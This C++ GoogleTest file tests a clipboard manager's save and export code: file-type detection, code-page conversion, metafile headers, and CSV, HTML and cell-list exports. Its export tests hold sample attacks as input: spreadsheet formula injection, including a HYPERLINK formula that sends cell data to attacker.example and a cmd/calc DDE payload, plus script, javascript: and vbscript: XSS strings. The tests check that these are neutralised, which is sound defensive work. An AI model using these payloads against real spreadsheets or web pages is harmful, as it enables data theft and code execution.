#include <gtest/gtest.h>

#include <sstream>
#include <string>
#include <vector>

#include "output/list_export.h"
#include "output/save_files.h"
#include "store/clip_repository.h"
#include "store/database.h"
#include "store_test_support.h"
#include "text/rtf.h"
#include "text/utf.h"

namespace {

using output::PictureFile;

// Windows-1252 as far as the tests need it: every character below U+0100.
const output::AnsiCodePage kLatin1{
    [](std::string_view utf8) -> std::optional<std::string> {
      // One character outside the page refuses the whole text instead of replacing that character,
      // which is what lets the callers switch to UTF-8. U+00E9 becomes the byte E9, while Greek
      // alpha, U+03B1, gives nullopt.
      std::string bytes;
      for (char16_t unit : text::Utf8ToUtf16(utf8)) {
        if (unit > 0xFF) return std::nullopt;
        bytes.push_back(static_cast<char>(unit));
      }
      return bytes;
    },
    "windows-1252"};

TEST(SaveFiles, ExtensionChoosesTheFormatWhateverItsCase) {
  struct Case {
    const char* path;
    // The answers for the same path when the clip is a bitmap and when it is a metafile. They
    // differ where one kind needs a conversion or has none: .bmp is AsStored for a bitmap but Bmp
    // for a metafile, and .emf is None for a bitmap.
    PictureFile bitmap, metafile;
    bool rtf;
    output::ExportFile exported;
  };
  using E = output::ExportFile;
  const Case cases[] = {
      {"C:\\pics\\picture.BMP", PictureFile::AsStored, PictureFile::Bmp, false, E::None},
      {"picture.jpg", PictureFile::Jpeg, PictureFile::Jpeg, false, E::None},
      {"picture.Jpeg", PictureFile::Jpeg, PictureFile::Jpeg, false, E::None},
      {"picture.png", PictureFile::Png, PictureFile::Png, false, E::None},
      {"drawing.emf", PictureFile::None, PictureFile::AsStored, false, E::None},
      {"drawing.WMF", PictureFile::None, PictureFile::Wmf, false, E::None},
      {"notes.RTF", PictureFile::None, PictureFile::None, true, E::None},
      {"list.txt", PictureFile::None, PictureFile::None, false, E::Cells},
      {"list.CSV", PictureFile::None, PictureFile::None, false, E::Csv},
      {"list.htm", PictureFile::None, PictureFile::None, false, E::Html},
      {"list.HTML", PictureFile::None, PictureFile::None, false, E::Html},
      {"list.doc", PictureFile::None, PictureFile::None, false, E::None},
      // A dot in a folder's name is not the file's extension.
      {"C:\\my.rtf\\notes", PictureFile::None, PictureFile::None, false, E::None},
      {"C:\\my.png/notes", PictureFile::None, PictureFile::None, false, E::None},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.path);
    EXPECT_EQ(output::PictureFileFor(c.path, false), c.bitmap);
    EXPECT_EQ(output::PictureFileFor(c.path, true), c.metafile);
    EXPECT_EQ(output::IsRtfName(c.path), c.rtf);
    EXPECT_EQ(output::ExportFileFor(c.path), c.exported);
  }
}

TEST(SaveFiles, TextStaysInTheAnsiCodePageUnlessACharacterWouldBeLost) {
  EXPECT_EQ(output::AnsiOrUtf8File("plain\r\n", kLatin1), "plain\r\n");
  // Two UTF-8 bytes, C3 A9, shrink to the single byte E9, so the result is really converted and
  // not just passed through.
  EXPECT_EQ(output::AnsiOrUtf8File("caf\xC3\xA9", kLatin1), "caf\xE9");
  // Greek has no form in the code page: UTF-8 with its byte-order mark.
  EXPECT_EQ(output::AnsiOrUtf8File("caf\xC3\xA9 \xCE\xB1\xCE\xB2", kLatin1),
            "\xEF\xBB\xBF" "caf\xC3\xA9 \xCE\xB1\xCE\xB2");
  EXPECT_EQ(output::CharsetName(1252), "windows-1252");
  EXPECT_EQ(output::CharsetName(932), "shift_jis");
}

TEST(SaveFiles, PlaceableMetafileHeaderCarriesTheSizeAndItsChecksum) {
  // The 16-bit fields are little-endian and the checksum is the XOR of the ten words before it:
  // CDD7 ^ 9AC6 = 5711, then ^ 0064 ^ 0032 ^ 0060 = 5727, stored as 27 57. The expected literal
  // needs its explicit length of 22, as it would otherwise end at its first zero byte.
  const std::string file = output::PlaceableWmf("REC", 100, 50, 96);
  // Key, handle 0, box 0,0,100,50, 96 units per inch, reserved, checksum.
  const std::string header("\xD7\xCD\xC6\x9A\0\0\0\0\0\0\x64\0\x32\0\x60\0\0\0\0\0\x27\x57", 22);
  EXPECT_EQ(file, header + "REC");
}

TEST(SaveFiles, PlainTextEndsEveryLineAndOneLineMore) {
  // The last line gets the break it lacks and then one more follows. Empty text has no line to
  // end, so only the extra break remains.
  EXPECT_EQ(output::SavedPlainText("a\r\nb"), "a\r\nb\r\n\r\n");
  EXPECT_EQ(output::SavedPlainText("a"), "a\r\n\r\n");
  EXPECT_EQ(output::SavedPlainText(""), "\r\n");
}

// Gives each test a new database with one helper to fill it. Members are destroyed in reverse
// order, so the directory has to be declared before the database that lives in it.
class MergeTest : public ::testing::Test {
 protected:
  void SetUp() override {
    db.Open(dir.File("stashling.db3"));
    store::CreateTables(db);
  }
  // Stores the payload and returns a record with just the id and type filled in. MergedText
  // therefore has to fetch the content from the database by that id.
  store::ClipRecord Add(const std::string& type, const std::string& payload) {
    store::NewClip clip;
    clip.categoryId = 1;
    clip.name = "clip";
    clip.type = type;
    std::istringstream stream(payload);
    store::ClipRecord record;
    record.id = store::InsertClip(db, clip, stream);
    record.type = type;
    return record;
  }
  storetest::TempDir dir;
  store::Database db;
};

TEST_F(MergeTest, EachTextClipFollowsALineBreakAndPicturesAreLeftOut) {
  const auto abc = Add("Text", text::RtfFromPlainText("abc", "Arial", 10));
  const auto picture = Add("Bitmap", "BM not text");
  const auto def = Add("RTF", "{\\rtf1 d\\b e\\b0 f}");
  const auto drawing = Add(" Metafile ", "EMF");
  const auto greek = Add("Text", "\xCE\xB1\xCE\xB2");  // a payload that is plain UTF-8
  // The break comes before each text, not after it, so the result starts with CR LF and has none
  // at the end. Skipped pictures leave no empty line behind.
  const std::string merged = output::MergedText(db, {abc, picture, def, drawing, greek});
  EXPECT_EQ(merged, "\r\nabc\r\ndef\r\n\xCE\xB1\xCE\xB2");
  // The size of the merged clip of "abc" and "def".
  EXPECT_EQ(text::Utf16Length(output::MergedText(db, {abc, def})), 10u);
  EXPECT_EQ(output::MergedText(db, {picture}), "");
}

// A reader of the CSV export as any tab-delimited CSV reader works: fields
// in double quotes may hold tabs, line breaks and doubled quotes.
std::vector<std::vector<std::string>> ReadCsv(const std::string& utf16File) {
  // FF FE marks little-endian UTF-16. The loop below starts at 2 to leave the mark out of the
  // first field.
  EXPECT_EQ(utf16File.substr(0, 2), "\xFF\xFE");
  std::u16string wide;
  for (std::size_t i = 2; i + 1 < utf16File.size(); i += 2)
    wide.push_back(static_cast<char16_t>(static_cast<unsigned char>(utf16File[i]) |
                                         static_cast<unsigned char>(utf16File[i + 1]) << 8));
  const std::string text = text::Utf16ToUtf8(wide);
  // Starting with one row holding one empty field keeps rows.back().back() valid from the first
  // character on.
  std::vector<std::vector<std::string>> rows(1, std::vector<std::string>(1));
  bool quoted = false;
  for (std::size_t i = 0; i < text.size(); ++i) {
    const char c = text[i];
    if (quoted) {
      // The doubled quote must be tested before the closing one, or the first of the pair would
      // end the field. The extra ++i consumes both and keeps one.
      if (c == '"' && i + 1 < text.size() && text[i + 1] == '"') rows.back().back() += text[++i];
      else if (c == '"') quoted = false;
      else rows.back().back() += c;
    } else if (c == '"') {
      quoted = true;
    } else if (c == '\t') {
      rows.back().emplace_back();
    } else if (c == '\r' && i + 1 < text.size() && text[i + 1] == '\n') {
      // Only CR LF together ends a row; a lone CR or LF outside quotes stays in the field.
      ++i;
      rows.emplace_back(1);
    } else {
      rows.back().back() += c;
    }
  }
  // The final CR LF has already opened a row that nothing filled.
  rows.pop_back();  // after the last line break
  return rows;
}

// The eighth column has no caption and zero width, so the exports are also tested on a column that
// has nothing to show.
output::ExportTable EightColumns() {
  output::ExportTable table;
  table.captions = {"Name", "Size", "Date", "Window", "Type", "URL", "Hotkey", ""};
  table.widths = {150, 50, 120, 100, 60, 100, 50, 0};
  return table;
}

TEST(ListExport, CsvFieldsReadBackWholeWithTabsQuotesAndLineBreaks) {
  EXPECT_EQ(output::CsvField("plain"), "plain");
  EXPECT_EQ(output::CsvField("say \"hi\""), "\"say \"\"hi\"\"\"");
  EXPECT_EQ(output::CsvField("a\tb"), "\"a\tb\"");

  output::ExportTable table = EightColumns();
  const std::vector<std::string> awkward = {
      "tab\there", "\"quoted\"", "two\r\nlines", "lone\nfeed", "\xCE\xB1\xCE\xB2", "", "x", "7"};
  table.rows = {{awkward, 0}, {{"short row", "3"}, 1}};
  const auto rows = ReadCsv(output::CsvFile(table));
  ASSERT_EQ(rows.size(), 2u);
  EXPECT_EQ(rows[0], awkward);
  // A row with fewer cells than captions is padded with empty fields up to all eight columns.
  EXPECT_EQ(rows[1], (std::vector<std::string>{"short row", "3", "", "", "", "", "", ""}));
}

TEST(ListExport, CsvFieldsThatASpreadsheetWouldRunAreWrittenAsText) {
  const struct {
    const char* field;
    const char* written;
  } cases[] = {
      {"=HYPERLINK(\"http://attacker.example/?q=\"&A3,\"Click\")",
       "\"'=HYPERLINK(\"\"http://attacker.example/?q=\"\"&A3,\"\"Click\"\")\""},
      {"=1+1", "'=1+1"},
      {"+1+cmd|' /C calc'!A0", "'+1+cmd|' /C calc'!A0"},
      {"-2+3", "'-2+3"},
      {"@SUM(A1:A2)", "'@SUM(A1:A2)"},
      {"\t=1+1", "\"'\t=1+1\""},
      {"\r=1+1", "\"'\r=1+1\""},
      // Only the first character counts; other fields are as they were.
      {"a=1", "a=1"},
      {" =1", " =1"},
      {"'=1", "'=1"},
      {"1234", "1234"},
      {"", ""},
      {"\n=1", "\"\n=1\""},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.field);
    EXPECT_EQ(output::CsvField(c.field), c.written);
  }
  // Read back by a CSV reader, each such cell is its text behind the apostrophe.
  output::ExportTable table = EightColumns();
  const std::vector<std::string> formulas = {"=A1", "+A1", "-A1", "@A1", "\tA1", "\rA1",
                                             "a=1", "7"};
  table.rows = {{formulas, 0}};
  const auto rows = ReadCsv(output::CsvFile(table));
  ASSERT_EQ(rows.size(), 1u);
  for (std::size_t i = 0; i < formulas.size(); ++i)
    EXPECT_EQ(rows[0][i], (i < 6 ? "'" : "") + formulas[i]);
}

TEST(ListExport, HtmlEscapesEveryCellAndLinksOnlyHarmlessAddresses) {
  struct Case {
    const char* text;
    bool first;
    const char* html;
  };
  const Case cases[] = {
      {"<script>alert('x')</script>", true, "&lt;script&gt;alert(&#39;x&#39;)&lt;/script&gt;"},
      {"Tom & \"Jerry\"", false, "Tom &amp; &quot;Jerry&quot;"},
      {"", true, "<br>"},
      {"", false, "<BR>"},
      // The link goes where Launch URL would go: quotes and brackets encoded.
      {"https://example.com/?a=1&b=\"2\"", false,
       "<A HREF=\"https://example.com/?a=1&amp;b=%222%22\">"
       "example.com/?a=1&amp;b=&quot;2&quot;</A>"},
      {"https://x.org/\"><script>", false,
       "<A HREF=\"https://x.org/%22%3E%3Cscript%3E\">x.org/&quot;&gt;&lt;script&gt;</A>"},
      {" http://a.b/x y\t", false, "<A HREF=\"http://a.b/x%20y\">a.b/x y\t</A>"},
      {"MailTo:bob@example.com", false, "<A HREF=\"MailTo:bob@example.com\">bob@example.com</A>"},
      {"mailto:bob@example.com", false,
       "<A HREF=\"mailto:bob@example.com\">bob@example.com</A>"},
      // A closing tag keeps it from being a link; script addresses never are.
      {"http://a.b/</x>", false, "http://a.b/&lt;/x&gt;"},
      {" JavaScript://%0aalert(1)", false, " JavaScript://%0aalert(1)"},
      {"javascript:alert(1)//mailto:", false, "javascript:alert(1)//mailto:"},
      // Browsers drop tabs, line breaks and leading controls before they
      // read the scheme; so does the test.
      {"java\tscript:alert(document.domain)//://x", false,
       "java\tscript:alert(document.domain)//://x"},
      {"\x01java\r\nscript:alert(1)//mailto:x", false, "\x01java\r\nscript:alert(1)//mailto:x"},
      {"data:text/html,<b>x</b>//http://y", false, "data:text/html,&lt;b&gt;x&lt;/b&gt;//http://y"},
      {"vbscript:msgbox(1)//http://y", false, "vbscript:msgbox(1)//http://y"},
      // Only a web or mail address is linked, not any text holding one.
      {"see http://a.b/", false, "see http://a.b/"},
      {"file:///C:/Windows/System32/calc.exe", false, "file:///C:/Windows/System32/calc.exe"},
      {"ht\ttp://a.b/", false, "ht\ttp://a.b/"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.text);
    EXPECT_EQ(output::HtmlCellContent(c.text, c.first), c.html);
  }
  // The visible part of a link is cut at 255 characters.
  const std::string shown = output::HtmlCellContent("http://" + std::string(300, 'a'), false);
  EXPECT_NE(shown.find(">" + std::string(255, 'a') + "</A>"), std::string::npos);
}

TEST(ListExport, HtmlFileDeclaresTheCharsetItIsWrittenIn) {
  output::ExportTable table = EightColumns();
  table.rows = {{{"caf\xC3\xA9", "4"}, 0}};
  // The colour number is printed with its hex digits in the same order, 0xD4D0C8 as #D4D0C8.
  const std::string ansi = output::HtmlFile(table, 0xD4D0C8, kLatin1);
  const std::string expectedStart =
      "<meta http-equiv=\"Content-Type\" content=\"text/html; charset=windows-1252\">\r\n"
      "<table border=\"1\" cellspacing=\"0\" width=\"100%\">\r\n<tr>\r\n"
      "<td nowrap BGCOLOR=\"#D4D0C8\"><B>Name</B></td>\r\n";
  EXPECT_EQ(ansi.substr(0, expectedStart.size()), expectedStart);
  EXPECT_NE(ansi.find("<td nowrap BGCOLOR=\"#D4D0C8\"><B><BR></B></td>\r\n</tr>\r\n"),
            std::string::npos);
  EXPECT_NE(ansi.find("<tr>\r\n<td nowrap>caf\xE9</td>\r\n<td nowrap>4</td>\r\n"
                      "<td nowrap><BR></td>\r\n"),
            std::string::npos);
  // Thirteen is the length of the expected ending: 8 for "</table>", 3 for "<p>" and 2 for CR LF.
  EXPECT_EQ(ansi.substr(ansi.size() - 13), "</table><p>\r\n");

  // A single cell that the code page can't hold moves the whole file to UTF-8, and the byte-order
  // mark and declared charset have to change with it.
  table.rows[0].cells[0] = "\xCE\xB1\xCE\xB2 <script>";
  const std::string utf8 = output::HtmlFile(table, 0xD4D0C8, kLatin1);
  EXPECT_EQ(utf8.rfind("\xEF\xBB\xBF<meta http-equiv=\"Content-Type\" "
                       "content=\"text/html; charset=utf-8\">\r\n",
                       0),
            0u);
  EXPECT_NE(utf8.find("<td nowrap>\xCE\xB1\xCE\xB2 &lt;script&gt;</td>"), std::string::npos);
}

TEST(ListExport, CellFileListsColumnsWidthsAndNonEmptyCellsOnOneLineEach) {
  struct Case {
    const char* cell;
    const char* line;
  };
  const Case cases[] = {
      {"a<br>b<HR>c", "a\t\bb\t\bc"},
      {"keep<z>hidden</z> this<Z>also</Z>", "keep this"},
      {"<b>bold</b> and <i>x", "bold and x"},
      {"a < b", "a < b"},
      {"two\r\nlines", "two\t\blines"},
  };
  // Line breaks and the br and hr tags become a tab and a backspace, which keeps a cell on one
  // line. Text between z tags disappears with them, while other tags lose only the markup, even if
  // never closed. A "<" followed by a space is ordinary text.
  for (const Case& c : cases) EXPECT_EQ(output::CellLineText(c.cell), c.line) << c.cell;

  output::ExportTable table = EightColumns();
  // The expected file opens with column and row counts and one "cw" line per column. Each cell
  // line then reads column, row, number, text: the number given with the row (0 and 4 here) goes
  // to column 0 and the other cells get -1. Empty cells are skipped, so the first row lists
  // columns 0, 4 and 7.
  table.rows = {{{"first", "", "", "", "Text", "", "", "12"}, 0},
                {{"\xCE\xB1", "3"}, 4}};
  const std::string expected =
      "8,2\r\ncw 0,150\r\ncw 1,50\r\ncw 2,120\r\ncw 3,100\r\ncw 4,60\r\ncw 5,100\r\ncw 6,50\r\n"
      "cw 7,0\r\n0,0,0,first\r\n4,0,-1,Text\r\n7,0,-1,12\r\n0,1,4,\xCE\xB1\r\n1,1,-1,3\r\n";
  EXPECT_EQ(output::CellFile(table), output::Utf16LeFile(expected));
  // The length of 6 is required because the second byte of "A" is zero and would end the literal.
  EXPECT_EQ(output::Utf16LeFile("A\xCE\xB1"), std::string("\xFF\xFE" "A\0\xB1\x03", 6));
}

}  // namespace
